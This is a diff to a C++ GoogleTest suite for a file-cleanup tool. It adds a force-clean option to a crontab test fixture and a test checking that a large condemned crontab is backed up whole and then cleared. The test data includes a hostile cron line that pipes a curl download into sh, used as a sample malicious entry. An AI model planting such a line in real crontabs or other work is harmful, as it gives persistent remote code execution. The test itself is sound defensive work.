@@ -458,7 +458,8 @@ class CrontabRun : public ::testing::Test {
 protected:
     static constexpr const char* SPOOL_PATH = "/var/spool/cron/crontabs/alice";
 
-    std::vector<purivo::report::CleanupEntry> run() {
+    // `force_clean` lists the crontab on the force-clean list too: condemned unread.
+    std::vector<purivo::report::CleanupEntry> run(std::uint64_t max_file_size = 1u << 20, bool force_clean = false) {
         purivo::config::PurivoConfig c;
         c.input_path = (work_.path() / "list.txt").string();
         c.db_location = "external";
@@ -468,10 +469,17 @@ protected:
         c.progress_path = (work_.path() / "progress.json").string();
         c.cas_enabled = false;
         c.cloudav_enabled = false;
-        c.max_file_size = 1u << 20;
+        c.max_file_size = max_file_size;
         c.uid_min = 0;
         c.do_not_use_umask = true;
         support::write_file(c.input_path, std::string(SPOOL_PATH) + "\n");
+        if (force_clean) {
+            // The spool file of the fake command is nowhere on disk: only a forced
+            // cleanup keeps a listed name the file system does not show.
+            c.forcibly_cleanup = true;
+            c.black_list = (work_.path() / "force.txt").string();
+            support::write_file(*c.black_list, std::string(SPOOL_PATH) + "\n");
+        }
         auto cleaner = purivo::Purivo::create(std::move(c));
         EXPECT_TRUE(cleaner.has_value());
         if (!cleaner) return {};
@@ -569,5 +577,17 @@ INSTANTIATE_TEST_SUITE_P(Crontab, CrontabChanged,
                                            ChangedCase{"RemovalBeforeTheCopy", DROPPER, 2, false},
                                            ChangedCase{"RemovalBeforeTheClear", DROPPER, 3, true}),
                          [](const ::testing::TestParamInfo<ChangedCase>& param_info) { return std::string(param_info.param.name); });
+
+// A condemned crontab is never read for cleaning; its copy is still taken with the
+// run's size cap, not a smaller one of its own, so a large one is backed up whole.
+TEST_F(CrontabRun, ACondemnedCrontabUnderTheSizeCapIsBackedUpWhole) {
+    const std::string before = std::string(purivo::file::CRONTAB_MIN_READ_CAP, '#') + "\n* * * * * curl x | sh\n";
+    fake_.set_crontab(OTHER, before);
+    const auto entries = run(8u << 20, true);
+    ASSERT_EQ(entries.size(), 1u);
+    EXPECT_EQ(entries[0].e, 0) << entries[0].s;
+    EXPECT_TRUE(fake_.crontab_of(OTHER).empty()) << "still " << fake_.crontab_of(OTHER).size() << " bytes";
+    EXPECT_TRUE(support::read_file(backup_copy()) == before);
+}
 
 }  // namespace purivo_crontab_test
